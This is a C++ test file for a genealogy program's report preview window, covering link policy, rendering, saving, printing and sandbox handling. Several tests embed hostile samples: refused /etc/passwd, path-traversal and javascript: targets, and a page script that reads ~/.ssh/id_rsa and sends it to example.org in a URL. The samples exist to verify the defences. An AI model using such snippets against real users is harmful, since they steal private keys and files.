// The preview window and its link policy: a rendered report shown offscreen, links to persons,
// web addresses handed to the browser, refused schemes and folders, the save filter and the
// removal of a run's own folder only.
#include <QCoreApplication>
#include <QEventLoop>
#include <QTimer>
#include <QApplication>
#include <QDir>
#include <QMouseEvent>
#include <QImage>
#include <QPrinterInfo>
#include <QWebEnginePage>
#include <QWebEngineScript>
#include <QWebEngineView>
#include <QWidget>
#include <unistd.h>

#include <cstdlib>
#include <memory>
#include <optional>
#include <filesystem>
#include <set>

#include "platform/runtime/FilePaths.h"
#include "platform/runtime/FileSystem.h"
#include "platform/runtime/Shell.h"
#include "platform/runtime/Streams.h"
#include "platform/widgets/CppWebBrowser.h"
#include "platform/widgets/Graphics.h"
#include "platform/widgets/ImageList.h"
#include "platform/widgets/MessageBoxes.h"
#include "platform/widgets/StdCtrls.h"
#include "platform/widgets/ToolBars.h"
#include "reports/ui/PreviewLinks.h"
#include "reports/ui/sFrmPreview.h"
#include "settings/PreviewLayout.h"
#include "settings/nsOrvelinFolder.h"
#include "tests/reports/ui/ReportUiFixture.h"

namespace {

namespace fs = std::filesystem;
using reportuitest::ReportUiTest;

std::vector<std::vector<std::string>> g_started;
bool RecordLaunch(const std::vector<std::string>& argv) {
  g_started.push_back(argv);
  return true;
}

TEST(PreviewLinks, ThePolicyTable) {
  const std::vector<UnicodeString> inside = {u"/data/uitvoer/", u"/data/sjablonen/"};
  struct Case {
    const char16_t* target;
    PreviewLink::Action action;
    uint32_t person;
    const char16_t* address;
  };
  for (const Case& c : {
           Case{u"/data/uitvoer/123/index.html", PreviewLink::Inside, 0, u""},
           Case{u"/data/uitvoer/123/index.html?info=x#boven", PreviewLink::Inside, 0, u""},
           Case{u"/data/sjablonen/Informatie.html", PreviewLink::Inside, 0, u""},
           Case{u"about:blank", PreviewLink::Inside, 0, u""},
           Case{u"/etc/passwd", PreviewLink::Refuse, 0, u""},
           Case{u"/data/uitvoer/../geheim.html", PreviewLink::Refuse, 0, u""},
           Case{u"/data/uitvoerx/a.html", PreviewLink::Refuse, 0, u""},
           Case{u"HTTP://example.org/a", PreviewLink::Outside, 0, u"HTTP://example.org/a"},
           Case{u"https://example.org/a", PreviewLink::Outside, 0, u"https://example.org/a"},
           Case{u"http://evil/?myheritage", PreviewLink::Outside, 0, u"http://evil/?myheritage"},
           Case{u"www.example.org", PreviewLink::Outside, 0, u"https://www.example.org"},
           Case{u"javascript:alert(1)", PreviewLink::Refuse, 0, u""},
           Case{u"data:text/html,x", PreviewLink::Refuse, 0, u""},
           Case{u"/data/uitvoer/1/[JUMP]1234", PreviewLink::Jump, 1234, u""},
           Case{u"[JUMP]12x", PreviewLink::Jump, 12, u""},
           Case{u"[JUMP]", PreviewLink::Refuse, 0, u""},
           Case{u"[JUMP]99999999999", PreviewLink::Refuse, 0, u""},
       }) {
    const PreviewLink link = DecidePreviewLink(c.target, inside);
    EXPECT_EQ(link.action, c.action) << UnicodeString(c.target).ToUtf8();
    EXPECT_EQ(link.person, c.person) << UnicodeString(c.target).ToUtf8();
    EXPECT_EQ(link.address, UnicodeString(c.address)) << UnicodeString(c.target).ToUtf8();
  }
}

class PreviewTest : public ReportUiTest {
 protected:
  void SetUp() override {
    ReportUiTest::SetUp();
    g_started.clear();
    Shell::TestHooks::SetLauncher(RecordLaunch);
  }
  void TearDown() override {
    Shell::TestHooks::SetLauncher(nullptr);
    TFrmPreview::JumpToPerson = nullptr;
    ReportUiTest::TearDown();
  }

  // A report page in a numbered folder of the report output, with a picture beside it.
  std::string Page(const std::string& folderName, const std::string& body) {
    const std::string folder = reportRoot + "/" + folderName;
    fs::create_directories(folder);
    testsupport::WriteBytes(folder + "/orvelintmp.html",
                            "<html><body><h1>Kwartierstaat</h1>" + body + "</body></html>");
    testsupport::WriteBytes(folder + "/foto.txt", "beeld");
    return folder + "/orvelintmp.html";
  }

  static QWebEngineView* View(TFrmPreview& preview) { return preview.Browser->Handle()->findChild<QWebEngineView*>(); }
  static void Pause(int milliseconds) {
    QEventLoop pause;
    QTimer::singleShot(milliseconds, &pause, &QEventLoop::quit);
    pause.exec();
  }
  // The value of a script run beside the page's own.
  static QVariant Js(TFrmPreview& preview, const QString& script) {
    auto value = std::make_shared<std::optional<QVariant>>();
    View(preview)->page()->runJavaScript(script, QWebEngineScript::ApplicationWorld,
                                         [value](const QVariant& v) { *value = v; });
    for (int i = 0; i < 500 && !*value; ++i) Pause(10);
    return value->value_or(QVariant());
  }
  // Presses and releases the mouse on the element with this id, as a person would.
  static void Press(TFrmPreview& preview, const char* id) {
    const QVariantList box = Js(preview, QStringLiteral("(function(){var r=document.getElementById('%1')"
                                                        ".getBoundingClientRect();return [r.left + 2, r.top + r.height / 2];})()")
                                             .arg(QLatin1String(id)))
                                 .toList();
    ASSERT_EQ(box.size(), 2) << id;
    const QPoint at(box[0].toInt(), box[1].toInt());
    QWidget* target = View(preview)->focusProxy();
    for (const QEvent::Type type : {QEvent::MouseButtonPress, QEvent::MouseButtonRelease}) {
      QMouseEvent event(type, at, target->mapToGlobal(at), Qt::LeftButton,
                        type == QEvent::MouseButtonPress ? Qt::LeftButton : Qt::NoButton, Qt::NoModifier);
      QApplication::sendEvent(target, &event);
    }
  }
};

// A rendered report shows offscreen (the screenshot goes to the artefacts folder); a jump link
// moves the main window, a web link goes to the browser, a file outside is refused, and the
// view keeps its page each time.
TEST_F(PreviewTest, ShowsAReportAndFollowsThePolicyForLinks) {
  const std::string page = Page("4711", "<p>1. Jan Pieter Smit</p>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->windowKind = 11;
  preview->ShowFile(U(page), u"html", true, true, false);
  preview->Show();
  Simulate::ProcessEvents();
  EXPECT_EQ(preview->Browser->LocationURL(), U(page));
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  // The engine draws its first frame a moment after the page has loaded.
  QImage shot;
  std::set<QRgb> colours;
  for (int attempt = 0; attempt < 100 && colours.size() <= 2; ++attempt) {
    QEventLoop pause;
    QTimer::singleShot(50, &pause, &QEventLoop::quit);
    pause.exec();
    shot = preview->Handle()->grab().toImage();
    colours.clear();
    for (int y = 0; y < shot.height(); y += 3)
      for (int x = 0; x < shot.width(); x += 3) colours.insert(shot.pixel(x, y));
  }
  EXPECT_GT(colours.size(), 2u);
  const QString artefacts = QCoreApplication::applicationDirPath() + QStringLiteral("/artefacts");
  ASSERT_TRUE(QDir().mkpath(artefacts));
  EXPECT_TRUE(shot.save(artefacts + QStringLiteral("/preview.png")));

  uint32_t jumped = 0;
  TFrmPreview::JumpToPerson = [&](uint32_t person) { jumped = person; };
  preview->Browser->Navigate(U(reportRoot + "/4711/[JUMP]1234"));
  EXPECT_EQ(jumped, 1234u);
  // A web address goes to the browser only once the person agreed, with the address in view.
  for (const int answer : {mrNo, mrYes}) {
    UnicodeString asked;
    Script().PushForm([&](TForm& box) {
      asked = static_cast<TMessageBox&>(box).Message->Text();
      box.SetModalResult(answer);
    });
    preview->Browser->Navigate(u"http://example.org/stamboom?d=1");
    EXPECT_NE(asked.Pos(u"http://example.org/stamboom?d=1"), 0) << asked.ToUtf8();
  }
  ASSERT_EQ(g_started.size(), 1u);
  EXPECT_EQ(g_started[0].back(), "http://example.org/stamboom?d=1");
  testsupport::WriteBytes(templates + "/../buiten.html", "<p>buiten</p>");
  preview->Browser->Navigate(U(templates + "/../buiten.html"));
  EXPECT_EQ(preview->Browser->LocationURL(), U(page));
  EXPECT_EQ(g_started.size(), 1u);
}

// A received template's page reads nothing outside the report output, the program's data and the
// tree's allowed material, and what its script starts reaches neither a question nor the desktop.
TEST_F(PreviewTest, AHostilePageReadsNothingOutsideAndSendsNothingAway) {
  const std::string home = testsupport::HomeFolder();
  fs::create_directories(home + "/.ssh");
  testsupport::WriteBytes(home + "/.ssh/id_rsa", "SLEUTEL");
  const std::string material = testsupport::ScratchFolder("materiaal");
  testsupport::WriteBytes(material + "/foto.svg", "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"9\" height=\"4\">"
                                                  "<rect width=\"9\" height=\"4\" fill=\"green\"/></svg>");
  testsupport::WriteBytes(home + "/.ssh/beeld.svg",
                          "<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"9\" height=\"4\"></svg>");
  const std::string page = Page(
      "4712", "<img id=\"foto\" src=\"file://" + material + "/foto.svg\"><img id=\"sleutel\" src=\"file://" + home +
                  "/.ssh/beeld.svg\"><iframe id=\"frame\" src=\"file://" + home + "/.ssh/id_rsa\"></iframe>"
                  "<script>var x = new XMLHttpRequest();"
                  "x.onload = function() { document.body.dataset.read = x.responseText; };"
                  "x.onerror = function() { document.body.dataset.read = 'geweigerd'; };"
                  "x.open('GET', 'file://" + home + "/.ssh/id_rsa'); x.send();"
                  "setTimeout(function() { location.href = 'https://example.org/?d=' + document.body.dataset.read; }, 0);"
                  "</script>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->windowKind = 11;
  preview->MaterialFolders = {U(material)};
  preview->ShowFile(U(page), u"html", true, true, false);
  preview->Show();
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  const auto js = [&](const QString& script) { return Js(*preview, script).toString(); };
  // Asked until the page has settled: the allowed picture has come and the script's read ended.
  QString state;
  for (int i = 0; i < 100 && !state.startsWith(QStringLiteral("9 ")); ++i) {
    state = js(QStringLiteral("document.getElementById('foto').naturalWidth + ' ' + document.getElementById('sleutel')"
                              ".naturalWidth + ' ' + (document.body.dataset.read || '')"));
  }
  EXPECT_EQ(state, "9 0 geweigerd");
  const QString artefacts = QCoreApplication::applicationDirPath() + QStringLiteral("/artefacts");
  ASSERT_TRUE(QDir().mkpath(artefacts));
  EXPECT_TRUE(preview->Handle()->grab().save(artefacts + QStringLiteral("/preview-hostile.png")));
  EXPECT_FALSE(js(QStringLiteral("(function(){try{var d=document.getElementById('frame').contentDocument;"
                                 "return d && d.body ? d.body.innerText : '';}catch(e){return '';}})()"))
                   .contains(QStringLiteral("SLEUTEL")));
  // What the script started went nowhere: the view keeps the report, the desktop got nothing.
  preview->Browser->Navigate(U(page));
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  EXPECT_EQ(preview->Browser->LocationURL(), U(page));
  EXPECT_TRUE(g_started.empty());
}

// A click of the person's beside the links of a report page, whose script then sends the page out
// of the report or to another report page, brings no question and leaves the page shown; a click
// on a link out of the report still asks, with the link's own address.
TEST_F(PreviewTest, AClickBesideTheLinksSendsThePageNowhere) {
  const std::string other = Page("4714", "<p>ander</p>");
  for (const std::string& away : {std::string("'https://example.org/?d=' + document.body.innerText"), "'" + other + "'"}) {
    SCOPED_TRACE(away);
    const std::string page =
        Page("4713", "<p><a id=\"web\" href=\"https://example.org/stamboom\">web</a></p>"
                     "<p id=\"leeg\" style=\"height: 200px\"></p><script>"
                     "document.addEventListener('click', function(e) { if (e.target.closest('a')) return;"
                     " document.body.dataset.clicks = 'ja'; location.href = " + away + "; });</script>");
    auto* preview = CreateForm<TFrmPreview>(nullptr);
    preview->windowKind = 11;
    preview->ShowFile(U(page), u"html", false, true, false);
    preview->Show();
    ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
    Press(*preview, "leeg");
    QString clicked;
    for (int i = 0; i < 100 && clicked.isEmpty(); ++i) {
      clicked = Js(*preview, QStringLiteral("document.body.dataset.clicks || ''")).toString();
      if (clicked.isEmpty()) Pause(20);
    }
    EXPECT_EQ(clicked, "ja");
    // What the script started would have come before the person's next click.
    UnicodeString asked;
    Script().PushForm([&](TForm& box) {
      asked = static_cast<TMessageBox&>(box).Message->Text();
      box.SetModalResult(mrNo);
    });
    Press(*preview, "web");
    for (int i = 0; i < 150 && Script().Pending() > 0; ++i) Pause(20);
    EXPECT_NE(asked.Pos(u"https://example.org/stamboom"), 0) << asked.ToUtf8();
    EXPECT_EQ(asked.Pos(u"?d="), 0) << asked.ToUtf8();
    EXPECT_EQ(preview->Browser->LocationURL(), U(page));
    EXPECT_TRUE(g_started.empty());
    preview->Close();
    Simulate::ProcessEvents();
  }
}

// Closing frees the window and removes its own numbered folder, never another preview's or the
// report output folder itself.
TEST_F(PreviewTest, EachPreviewRemovesOnlyItsOwnRunFolder) {
  const std::string first = Page("101", "<p>een</p>");
  const std::string second = Page("102", "<p>twee</p>");
  const std::string loose = reportRoot + "/los.html";
  testsupport::WriteBytes(loose, "<p>los</p>");
  auto* a = CreateForm<TFrmPreview>(nullptr);
  a->ShowFile(U(first), u"html", true, true, false);
  a->Show();
  auto* b = CreateForm<TFrmPreview>(nullptr);
  b->ShowFile(U(second), u"html", true, true, false);
  b->Show();
  auto* c = CreateForm<TFrmPreview>(nullptr);
  c->ShowFile(U(loose), u"html", true, true, false);
  c->Show();
  a->Close();
  c->Close();
  Simulate::ProcessEvents();
  EXPECT_FALSE(fs::exists(reportRoot + "/101"));
  EXPECT_TRUE(fs::exists(reportRoot + "/102/orvelintmp.html"));
  EXPECT_TRUE(fs::exists(loose));
  EXPECT_EQ(Forms<TFrmPreview>().size(), 1u);
}

// Saving a temporary page writes it under the user's name and copies the companions beside it.
TEST_F(PreviewTest, SavingATemporaryPageCopiesItsCompanions) {
  const std::string page = Page("200", "<p>inhoud</p>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->ShowFile(U(page), u"rtf", false, true, false);
  EXPECT_EQ(preview->SaveFilter(), u"RTF (*.rtf )|*.rtf|Alle bestanden (*.*)|*.*");
  preview->ShowFile(U(page), u"html", false, true, false);
  EXPECT_EQ(preview->SaveFilter(), u"HTML (*.htm;*.html;*.shtml)|*.htm;*.html;*.shtml");
  preview->Show();
  Simulate::ProcessEvents();
  const std::string target = testsupport::ScratchFolder("bewaard");
  FileDialogAnswer answer;
  answer.Accepted = true;
  answer.Files = {U(target + "/mijn.html")};
  Script().PushFile(answer);
  preview->ButSaveClick(nullptr);
  EXPECT_NE(testsupport::ReadBytes(target + "/mijn.html").find("<p>inhoud</p>"), std::string::npos);
  EXPECT_EQ(testsupport::ReadBytes(target + "/foto.txt"), "beeld");
  EXPECT_FALSE(fs::exists(target + "/orvelintmp.html"));
}

bool FailLaunch(const std::vector<std::string>& argv) {
  g_started.push_back(argv);
  return false;
}

// The tool bar shows the program's numbered images, one of its own for each action, with the
// action as its tooltip; a browser that does not start says so; the window opens where the last
// one was closed, at its size.
TEST_F(PreviewTest, TheToolBarTheBrowserMessageAndTheBounds) {
  TImageList images(nullptr);
  for (int number = 0; number < 64; ++number) images.Put(number, SymbolPicture(16, static_cast<TColor>(number * 0x040404), clWhite, u"x"));
  TFrmPreview::InstallAsViewer(nullptr, &images);
  const std::string page = Page("4712", "<p>x</p>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->ShowFile(U(page), u"html", false, false, false);
  preview->Show();
  std::set<int> numbers;
  for (TToolButton* button : {preview->ButEdit, preview->ButBack, preview->ButForward, preview->ButSave, preview->tbOpen,
                              preview->ButBrowser, preview->ButPrint}) {
    EXPECT_TRUE(button->Visible());
    EXPECT_GE(button->ImageIndex(), 0);
    EXPECT_LT(button->ImageIndex(), images.Count());
    EXPECT_FALSE(button->Hint().IsEmpty());
    numbers.insert(button->ImageIndex());
  }
  EXPECT_EQ(numbers.size(), 7u);
  EXPECT_EQ(preview->ToolBar1->Images(), &images);
  EXPECT_EQ(preview->ButBrowser->Hint(), u"Openen in browser...");

  Shell::TestHooks::SetLauncher(FailLaunch);
  UnicodeString shown;
  Script().PushForm([&](TForm& box) {
    shown = static_cast<TMessageBox&>(box).Message->Text();
    box.SetModalResult(mrOk);
  });
  Simulate::Click(preview->ButBrowser);
  EXPECT_EQ(g_started.size(), 1u);
  EXPECT_EQ(shown, u"De browser kon niet worden gestart.");

  preview->SetBounds(40, 50, 500, 400);
  const int width = preview->ClientWidth();
  const int height = preview->ClientHeight();
  preview->Close();
  Simulate::ProcessEvents();
  auto* next = CreateForm<TFrmPreview>(nullptr);
  next->ShowFile(U(page), u"html", false, false, false);
  next->Show();
  EXPECT_EQ(next->Left(), 40);
  EXPECT_EQ(next->Top(), 50);
  EXPECT_EQ(next->ClientWidth(), width);
  EXPECT_EQ(next->ClientHeight(), height);
  EXPECT_EQ(nsProgrammaSettings::Preview.ScreenWidth, width);
  next->Close();
  TFrmPreview::InstallAsViewer(nullptr, nullptr);
}

// A page the view cannot hold is offered to the desktop's browser instead of a blank window: a file
// over the size limit is not read at all, and a page process that ends (a page too large for its
// memory) is told to the user with the same offer. No leaves the preview as it stands.
TEST_F(PreviewTest, APageTooLargeForTheViewIsOfferedToTheBrowser) {
  std::string rows;
  for (int i = 0; i < 200; ++i) rows += "<p>" + std::to_string(i) + ". Jan Pieter Smit</p>";
  const std::string page = Page("4713", rows);
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->Browser->SetLargestPage(1000);
  const auto answer = [&](int result, UnicodeString& asked) {
    Script().PushForm([&asked, result](TForm& box) {
      asked = static_cast<TMessageBox&>(box).Message->Text();
      box.SetModalResult(result);
    });
  };
  UnicodeString asked;
  answer(mrNo, asked);
  preview->ShowFile(U(page), u"html", true, false, false);
  preview->Show();
  Simulate::ProcessEvents();
  EXPECT_NE(asked.Pos(u"te groot"), 0) << asked.ToUtf8();
  EXPECT_NE(asked.Pos(U(page)), 0) << asked.ToUtf8();
  EXPECT_TRUE(g_started.empty());
  TMemoryStream saved;
  EXPECT_FALSE(preview->Browser->SaveToStream(saved)) << "the large file was not read into the view";

  answer(mrYes, asked);
  preview->ShowFile(U(page), u"html", true, false, false);
  Simulate::ProcessEvents();
  ASSERT_EQ(g_started.size(), 1u);
  EXPECT_TRUE(g_started[0].back().ends_with("/4713/orvelintmp.html")) << g_started[0].back();

  // Within the limit the page shows; its page process then ends as it does on a page of 93 MB.
  preview->Browser->SetLargestPage(0);
  preview->ShowFile(U(page), u"html", true, false, false);
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  asked = UnicodeString();
  answer(mrYes, asked);
  Q_EMIT View(*preview)->page()->renderProcessTerminated(QWebEnginePage::AbnormalTerminationStatus, 5);
  Simulate::ProcessEvents();
  EXPECT_NE(asked.Pos(u"onverwacht gestopt"), 0) << asked.ToUtf8();
  EXPECT_EQ(g_started.size(), 2u);
  preview->Close();
  Simulate::ProcessEvents();
}

// Tests run as root here and in CI, where the engine cannot make the sandbox of its page processes
// and would end the program at the first page: the preview starts it without one by itself (nothing
// in the environment asks for it; each test runs in a process of its own), logs why, and shows the
// report.
TEST_F(PreviewTest, StartsThePageEngineAsRootAndSaysWhy) {
  if (geteuid() != 0) GTEST_SKIP() << "only as root";
  unsetenv("QTWEBENGINE_DISABLE_SANDBOX");
  std::vector<UnicodeString> logged;
  SetWebEngineLog([&logged](const UnicodeString& text) { logged.push_back(text); });
  const std::string page = Page("4713", "<p>1. Jan Pieter Smit</p>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->ShowFile(U(page), u"html", false, false, false);
  preview->Show();
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  EXPECT_TRUE(preview->Browser->Find(u"Jan Pieter Smit"));
  ASSERT_EQ(logged.size(), 1u);
  EXPECT_TRUE(logged[0].Pos(u"root") > 0) << logged[0].ToUtf8();
  SetWebEngineLog(nullptr);
}

// The print button on a report's first print proposes a PDF named after the page in a folder that
// exists (never a path glued onto another), and accepting it writes there a PDF that keeps the
// page's text in fonts, not page images.
TEST_F(PreviewTest, PrintsAPdfWithTextAtTheProposedPath) {
  if (!QPrinterInfo::availablePrinterNames().isEmpty()) GTEST_SKIP() << "a printer is installed";
  const std::string page = Page("4714", "<p>1. Jan Pieter Smit, geboren te Haarlem</p>");
  auto* preview = CreateForm<TFrmPreview>(nullptr);
  preview->ShowFile(U(page), u"html", false, false, false);
  preview->Show();
  ASSERT_TRUE(preview->Browser->WaitUntilLoaded());
  Script().PushPrint({true});
  Simulate::Click(preview->ButPrint);
  const PrintDialogRequest& asked = Script().LastPrintRequest();
  EXPECT_EQ(asked.DocumentName, u"orvelintmp");
  const UnicodeString proposed = asked.ProposedPdfFile;
  EXPECT_EQ(ExtractFileName(proposed), u"orvelintmp.pdf");
  EXPECT_TRUE(FileSystem::FolderExists(ExtractFileDir(proposed))) << proposed.ToUtf8();
  EXPECT_EQ(proposed.Pos(u"//"), 0) << proposed.ToUtf8();
  const std::string pdf = testsupport::ReadBytes(proposed.ToUtf8());
  EXPECT_EQ(pdf.substr(0, 5), "%PDF-");
  EXPECT_NE(pdf.find("/FontFile"), std::string::npos);
  EXPECT_NE(pdf.find("/ToUnicode"), std::string::npos);
  EXPECT_EQ(pdf.find("/Subtype /Image"), std::string::npos);
}

}  // namespace
